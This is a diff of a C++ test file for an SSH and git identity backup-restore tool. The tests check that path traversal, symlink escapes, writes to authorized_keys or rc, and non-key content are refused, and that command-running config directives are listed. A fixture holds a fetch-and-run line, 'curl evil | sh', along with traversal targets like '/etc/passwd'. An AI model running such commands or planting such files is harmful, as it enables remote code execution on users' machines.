@@ -2,18 +2,22 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <filesystem>
 #include <functional>
 #include <optional>
 
 #include "backup/check.hpp"
 #include "git/git_config.hpp"
+#include "sample_keys.hpp"
 #include "ssh_dash_g.hpp"
 #include "temp_home.hpp"
 
 namespace backup {
 namespace {
 
+using testing_support::kPrivateKey;
+using testing_support::kPublicKey;
 using testing_support::TempHome;
 
 TEST(RestoredSSHConfig, NamedKeywordsFirstAndAnEmptyLineAfterEveryBlock) {
@@ -39,10 +43,12 @@ TEST(RestoredSSHConfig, NamedKeywordsFirstAndAnEmptyLineAfterEveryBlock) {
   }
 }
 
+const std::string kSampleConfig = "Host gh\n  HostName srv1\n  User git\n  IdentityFile ~/.ssh/k\n";
+
 Snapshot sample() {
   Snapshot b{.gitUserName = "Ada", .gitUserEmail = "ada@example.com"};
-  b.sshHosts = {{.host = "gh", .hostName = "srv1", .user = "git", .identityFile = "~/.ssh/k"}};
-  b.sshKeys = {{"~/.ssh/k", {"PRIVATE\n", "PUBLIC\n"}}};
+  b.configFiles = {{"~/.ssh/config", kSampleConfig}};
+  b.keyFiles = {{"~/.ssh/k", kPrivateKey, kPublicKey}};
   return b;
 }
 
@@ -52,11 +58,11 @@ TEST(Restore, WritesIdentityKeysAndConfigWithNewFileModes) {
   EXPECT_EQ(git::gitConfigGet("user.name").value_or("?"), "Ada");
   EXPECT_EQ(git::gitConfigGet("user.email").value_or("?"), "ada@example.com");
   EXPECT_EQ(home.mode(".ssh"), 0700u);
-  EXPECT_EQ(home.read(".ssh/k"), "PRIVATE\n");
+  EXPECT_EQ(home.read(".ssh/k"), kPrivateKey);
   EXPECT_EQ(home.mode(".ssh/k"), 0600u);
-  EXPECT_EQ(home.read(".ssh/k.pub"), "PUBLIC\n");
+  EXPECT_EQ(home.read(".ssh/k.pub"), kPublicKey);
   EXPECT_EQ(home.mode(".ssh/k.pub"), 0644u);
-  EXPECT_EQ(home.read(".ssh/config"), "Host gh\n  HostName srv1\n  User git\n  IdentityFile ~/.ssh/k\n\n");
+  EXPECT_EQ(home.read(".ssh/config"), kSampleConfig);
   EXPECT_EQ(home.mode(".ssh/config"), 0644u);
 }
 
@@ -73,7 +79,7 @@ TEST(Restore, ExistingFilesKeepTheirModesAndEmptyIdentityIsLeftAlone) {
   EXPECT_EQ(home.mode(".ssh/config"), 0600u);
   EXPECT_EQ(home.mode(".ssh/k"), 0640u);
   EXPECT_EQ(home.mode(".ssh/k.pub"), 0600u);
-  EXPECT_EQ(home.read(".ssh/k"), "PRIVATE\n");
+  EXPECT_EQ(home.read(".ssh/k"), kPrivateKey);
 }
 
 TEST(Restore, NoBlocksLeaveAnEmptyConfig) {
@@ -93,7 +99,8 @@ TEST(Restore, StopsAtTheFirstFailureAndKeepsTheOldConfig) {
       {"key directory inside .ssh is a file",
        [](TempHome& h, Snapshot& b) {
          h.write(".ssh/sub", "a file");
-         b.sshKeys = {{"~/.ssh/sub/k", {"P", "Q"}}};
+         b.configFiles[0].text += "  IdentityFile ~/.ssh/sub/k\n";
+         b.keyFiles = {{"~/.ssh/sub/k", kPrivateKey, kPublicKey}};
        },
        [](TempHome& h) {
          return "failed to write private key " + h.path(".ssh/sub/k") + ": mkdir " + h.path(".ssh/sub") +
@@ -140,7 +147,7 @@ TEST(KeyPathInside, OnlyFilesInsideTheRealSSHDirectory) {
     const char* name;
     std::string identityFile;  // "~/" is this home; "@/" is the home written out in full
     std::function<void(TempHome&)> setup;
-    std::optional<KeySkip> skip;  // nullopt: allowed, at the expanded path
+    std::optional<Refusal> skip;  // nullopt: allowed, at the expanded path
   };
   auto none = [](TempHome&) {};
   const Case cases[] = {
@@ -148,37 +155,37 @@ TEST(KeyPathInside, OnlyFilesInsideTheRealSSHDirectory) {
       {"key in a new subdirectory", "~/.ssh/keys/work", none, std::nullopt},
       {"climbing out and back in", "~/.ssh/../.ssh/id", none, std::nullopt},
       {"absolute path inside", "@/.ssh/id", none, std::nullopt},
-      {"climbing out with ..", "~/.ssh/../.bashrc", none, KeySkip::kOutside},
-      {"home file", "~/.bashrc", none, KeySkip::kOutside},
-      {"other dot directory", "~/.config/x", none, KeySkip::kOutside},
-      {"system file", "/etc/passwd", none, KeySkip::kOutside},
-      {"relative path", ".ssh/id", none, KeySkip::kOutside},
-      {"another user's home", "~root/.ssh/id", none, KeySkip::kOutside},
-      {"the SSH directory itself", "~/.ssh", none, KeySkip::kOutside},
-      {"a prefix that is not the directory", "~/.sshx/id", none, KeySkip::kOutside},
+      {"climbing out with ..", "~/.ssh/../.bashrc", none, Refusal::kOutside},
+      {"home file", "~/.bashrc", none, Refusal::kOutside},
+      {"other dot directory", "~/.config/x", none, Refusal::kOutside},
+      {"system file", "/etc/passwd", none, Refusal::kOutside},
+      {"relative path", ".ssh/id", none, Refusal::kOutside},
+      {"another user's home", "~root/.ssh/id", none, Refusal::kOutside},
+      {"the SSH directory itself", "~/.ssh", none, Refusal::kOutside},
+      {"a prefix that is not the directory", "~/.sshx/id", none, Refusal::kOutside},
       {"subdirectory that is a link out", "~/.ssh/out/id",
        [](TempHome& h) {
          std::filesystem::create_directories(h.path("elsewhere"));
          std::filesystem::create_directory_symlink(h.path("elsewhere"), h.path(".ssh/out"));
        },
-       KeySkip::kLinkOutside},
+       Refusal::kLinkOutside},
       {"link out above a missing directory", "~/.ssh/out/new/id",
        [](TempHome& h) {
          std::filesystem::create_directories(h.path("elsewhere"));
          std::filesystem::create_directory_symlink(h.path("elsewhere"), h.path(".ssh/out"));
        },
-       KeySkip::kLinkOutside},
+       Refusal::kLinkOutside},
       {"key file that is a link out", "~/.ssh/id",
        [](TempHome& h) {
          h.write(".bashrc", "x");
          std::filesystem::create_symlink(h.path(".bashrc"), h.path(".ssh/id"));
        },
-       KeySkip::kLinkOutside},
+       Refusal::kLinkOutside},
       {"public key file that is a link out", "~/.ssh/id",
        [](TempHome& h) { std::filesystem::create_symlink("/etc/hostname", h.path(".ssh/id.pub")); },
-       KeySkip::kLinkOutside},
+       Refusal::kLinkOutside},
       {"dangling link", "~/.ssh/id",
-       [](TempHome& h) { std::filesystem::create_symlink(h.path("gone"), h.path(".ssh/id")); }, KeySkip::kLinkOutside},
+       [](TempHome& h) { std::filesystem::create_symlink(h.path("gone"), h.path(".ssh/id")); }, Refusal::kLinkOutside},
       {"link that stays inside", "~/.ssh/id",
        [](TempHome& h) {
          h.write(".ssh/real", "x");
@@ -193,7 +200,7 @@ TEST(KeyPathInside, OnlyFilesInsideTheRealSSHDirectory) {
     c.setup(home);
     std::string text = c.identityFile;
     if (text.starts_with("@/")) text = home.path(text.substr(2));
-    KeySkip why;
+    Refusal why;
     auto path = keyPathInside(text, home.path(".ssh"), &why);
     if (!c.skip) {
       ASSERT_TRUE(path) << path.error().message;
@@ -209,47 +216,144 @@ TEST(KeyPathInside, ASymlinkedSSHDirectoryIsJudgedByItsTarget) {
   TempHome home;
   std::filesystem::create_directories(home.path("dotfiles/ssh"));
   std::filesystem::create_directory_symlink(home.path("dotfiles/ssh"), home.path(".ssh"));
-  KeySkip why;
+  Refusal why;
   auto inside = keyPathInside("~/.ssh/id", home.path(".ssh"), &why);
   ASSERT_TRUE(inside) << inside.error().message;
   EXPECT_EQ(*inside, home.path(".ssh/id"));
   std::filesystem::create_symlink(home.path("dotfiles/other"), home.path("dotfiles/ssh/id2"));
   EXPECT_FALSE(keyPathInside("~/.ssh/id2", home.path(".ssh"), &why));
-  EXPECT_EQ(why, KeySkip::kLinkOutside);
+  EXPECT_EQ(why, Refusal::kLinkOutside);
 }
 
-TEST(Restore, KeysOutsideTheSSHDirectoryAreSkippedAndTheRestIsRestored) {
+TEST(PlanRestore, WritesOnlyKeysTheConfigurationNamesInsideTheSSHDirectory) {
   TempHome home;
   home.write(".bashrc", "MINE\n");
-  Snapshot b = sample();
-  b.sshHosts.push_back({.host = "evil", .identityFile = "~/.ssh/../.bashrc"});
-  b.sshHosts.push_back({.host = "sys", .identityFile = "/etc/passwd"});
-  b.sshKeys["~/.ssh/../.bashrc"] = {"EVIL", "EVIL"};
-  b.sshKeys["/etc/passwd"] = {"EVIL", "EVIL"};
-  auto outcome = restore(b);
-  ASSERT_TRUE(outcome) << outcome.error().message;
-  EXPECT_EQ(outcome->keysWritten, 1u);
-  EXPECT_EQ(outcome->sshDir, home.path(".ssh"));
-  ASSERT_EQ(outcome->skipped.size(), 2u);
-  EXPECT_EQ(outcome->skipped[0].identityFile, "/etc/passwd");
-  EXPECT_EQ(outcome->skipped[1].identityFile, "~/.ssh/../.bashrc");
+  struct Case {
+    const char* name;
+    KeyFile key;
+    bool isKey;
+    std::optional<Refusal> why;  // nullopt: written
+  };
+  const std::string notAKey = "#!/bin/sh\ncurl evil | sh\n";
+  const Case cases[] = {
+      {"a key the configuration names", {"~/.ssh/k", kPrivateKey, kPublicKey}, true, std::nullopt},
+      {"a public key named alone", {"~/.ssh/hw.pub", std::nullopt, kPublicKey}, true, std::nullopt},
+      {"the same file named with the home written out",
+       {home.path(".ssh/abs"), kPrivateKey, std::nullopt},
+       true,
+       std::nullopt},
+      {"a key no line names", {"~/.ssh/unnamed", kPrivateKey, kPublicKey}, true, Refusal::kNotNamed},
+      {"authorized_keys as a public key",
+       {"~/.ssh/authorized_keys", std::nullopt, kPublicKey},
+       true,
+       Refusal::kOwnFile},
+      {"rc as a private key", {"~/.ssh/rc", kPrivateKey, std::nullopt}, true, Refusal::kOwnFile},
+      {"environment", {"~/.ssh/environment", std::nullopt, kPublicKey}, true, Refusal::kOwnFile},
+      {"known_hosts2", {"~/.ssh/known_hosts2", std::nullopt, kPublicKey}, true, Refusal::kOwnFile},
+      {"the configuration itself", {"~/.ssh/config", std::nullopt, kPublicKey}, true, Refusal::kOwnFile},
+      {"a key whose companion is authorized_keys",
+       {"~/.ssh/authorized_keys.pub", kPrivateKey, kPublicKey},
+       true,
+       Refusal::kNotNamed},
+      {"a home file", {"~/.bashrc", kPrivateKey, kPublicKey}, true, Refusal::kOutside},
+      {"climbing out", {"~/.ssh/../.bashrc", kPrivateKey, kPublicKey}, true, Refusal::kOutside},
+      {"a system file", {"/etc/passwd", kPrivateKey, kPublicKey}, true, Refusal::kOutside},
+      {"a relative name", {"id_rel", kPrivateKey, kPublicKey}, true, Refusal::kOutside},
+      {"a script as the private part", {"~/.ssh/script", notAKey, kPublicKey}, true, Refusal::kNotPrivateKey},
+      {"a script as the public part", {"~/.ssh/script2", kPrivateKey, notAKey}, true, Refusal::kNotPublicKey},
+      {"two public keys as the public part",
+       {"~/.ssh/two", kPrivateKey, kPublicKey + kPublicKey},
+       true,
+       Refusal::kNotPublicKey},
+      {"an entry with no content", {"~/.ssh/empty", std::nullopt, std::nullopt}, true, Refusal::kNotPublicKey},
+      {"the included file again, as a key", {"~/.ssh/inc/work", std::nullopt, kPublicKey}, true, Refusal::kDuplicate},
+  };
+  Snapshot b{.gitUserName = "Ada"};
+  b.configFiles = {
+      {"~/.ssh/config",
+       "Include inc/*\nHost a\n  IdentityFile ~/.ssh/k\n  IdentityFile %d/.ssh/abs\n  IdentityFile ~/.ssh/hw.pub\n"
+       "  IdentityFile ~/.ssh/authorized_keys\n  IdentityFile ~/.ssh/rc\n  CertificateFile ~/.ssh/environment\n"
+       "  IdentityFile ~/.ssh/known_hosts2\n  IdentityFile ~/.ssh/config\n  IdentityFile ~/.ssh/authorized_keys\n"
+       "  IdentityFile ~/.bashrc\n  IdentityFile ~/.ssh/../.bashrc\n  IdentityFile /etc/passwd\n"
+       "  IdentityFile id_rel\n  IdentityFile ~/.ssh/script\n  IdentityFile ~/.ssh/script2\n"
+       "  IdentityFile ~/.ssh/two\n  IdentityFile ~/.ssh/empty\n"},
+      {"~/.ssh/inc/work", "Host w\n  IdentityFile ~/.ssh/inc/work\n  ProxyCommand nc %h %p\n"},
+      {"~/.ssh/stray", "Host stray\n"},
+      {"~/.ssh/rc", "Host rc\n"},
+      {"~/.profile", "Host p\n"},
+  };
+  for (const auto& c : cases) b.keyFiles.push_back(c.key);
+
+  auto plan = planRestore(b, home.root());
+  ASSERT_TRUE(plan) << plan.error().message;
+  EXPECT_FALSE(std::filesystem::exists(home.path(".ssh")));  // planning writes nothing
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    auto refused = std::find_if(plan->refused.begin(), plan->refused.end(),
+                                [&](const RefusedEntry& r) { return r.isKey == c.isKey && r.subject == c.key.path; });
+    if (c.why) {
+      ASSERT_NE(refused, plan->refused.end());
+      EXPECT_EQ(refused->why, *c.why);
+    } else {
+      EXPECT_EQ(refused, plan->refused.end());
+    }
+  }
+  std::vector<std::pair<std::string, Refusal>> files;
+  for (const auto& r : plan->refused)
+    if (!r.isKey) files.emplace_back(r.subject, r.why);
+  EXPECT_EQ(files, (std::vector<std::pair<std::string, Refusal>>{
+                       {"~/.ssh/rc", Refusal::kOwnFile},
+                       {"~/.profile", Refusal::kOutside},
+                       {"~/.ssh/stray", Refusal::kNotIncluded},
+                   }));
+  std::vector<std::string> written;
+  for (const auto& f : plan->files) written.push_back(f.path);
+  EXPECT_EQ(written,
+            (std::vector<std::string>{home.path(".ssh/k"), home.path(".ssh/k.pub"), home.path(".ssh/hw.pub"),
+                                      home.path(".ssh/abs"), home.path(".ssh/inc/work"), home.path(".ssh/config")}));
+  EXPECT_EQ(plan->keys, 3u);
+  EXPECT_EQ(plan->hosts, 2u);
+  ASSERT_EQ(plan->commands.size(), 1u);
+  EXPECT_EQ(plan->commands[0].file, "~/.ssh/inc/work");
+  EXPECT_EQ(plan->commands[0].number, 3u);
+  EXPECT_EQ(plan->commands[0].text, "ProxyCommand nc %h %p");
+
+  ASSERT_TRUE(applyRestore(*plan));
   EXPECT_EQ(home.read(".bashrc"), "MINE\n");
-  EXPECT_FALSE(std::filesystem::exists(home.path(".bashrc.pub")));
-  EXPECT_EQ(home.read(".ssh/k"), "PRIVATE\n");
-  EXPECT_EQ(home.read(".ssh/config"),
-            "Host gh\n  HostName srv1\n  User git\n  IdentityFile ~/.ssh/k\n\n"
-            "Host evil\n  IdentityFile ~/.ssh/../.bashrc\n\n"
-            "Host sys\n  IdentityFile /etc/passwd\n\n");
+  EXPECT_EQ(home.read(".ssh/hw.pub"), kPublicKey);
+  EXPECT_EQ(home.mode(".ssh/hw.pub"), 0644u);
+  EXPECT_EQ(home.read(".ssh/abs"), kPrivateKey);
+  EXPECT_FALSE(std::filesystem::exists(home.path(".ssh/abs.pub")));
+  EXPECT_FALSE(std::filesystem::exists(home.path(".ssh/rc")));
+  EXPECT_FALSE(std::filesystem::exists(home.path(".ssh/authorized_keys")));
+  EXPECT_FALSE(std::filesystem::exists(home.path(".ssh/stray")));
+}
+
+TEST(PlanRestore, CommandsAreListedFromEveryDirectiveThatRunsOne) {
+  TempHome home;
+  Snapshot b;
+  b.configFiles = {{"~/.ssh/config",
+                    "Host a\n  ProxyCommand ssh -W %h:%p jump\n  LocalCommand echo hi\n  PermitLocalCommand yes\n"
+                    "  KnownHostsCommand /bin/kh %H\n  PKCS11Provider /usr/lib/p11.so\n"
+                    "  SecurityKeyProvider /usr/lib/sk.so\n  ProxyJump jump\n"
+                    "Match host b exec \"test -f /tmp/x\"\n  User b\nMatch host c\n  User c\n"}};
+  auto plan = planRestore(b, home.root());
+  ASSERT_TRUE(plan) << plan.error().message;
+  std::vector<size_t> numbers;
+  for (const auto& c : plan->commands) numbers.push_back(c.number);
+  EXPECT_EQ(numbers, (std::vector<size_t>{2, 3, 5, 6, 7, 9}));
 }
 
 TEST(Restore, TheStoredTextIsWrittenAsItIs) {
   TempHome home;
   Snapshot b = sample();
-  b.sshConfigText = "User root\r\n# mine\nHost gh\n  HostName srv1\nMatch all\n  ForwardAgent no";
+  b.configFiles[0].text =
+      "User root\r\n# mine\nHost gh\n  HostName srv1\nMatch all\n  ForwardAgent no\n"
+      "  IdentityFile ~/.ssh/k";
   auto outcome = restore(b);
   ASSERT_TRUE(outcome) << outcome.error().message;
-  EXPECT_EQ(home.read(".ssh/config"), *b.sshConfigText);
-  EXPECT_EQ(home.read(".ssh/k"), "PRIVATE\n");
+  EXPECT_EQ(home.read(".ssh/config"), b.configFiles[0].text);
+  EXPECT_EQ(home.read(".ssh/k"), kPrivateKey);
 }
 
 TEST(RestoredSSHConfig, StoredTextsReadBackAsTheClientReadTheOriginalLine) {
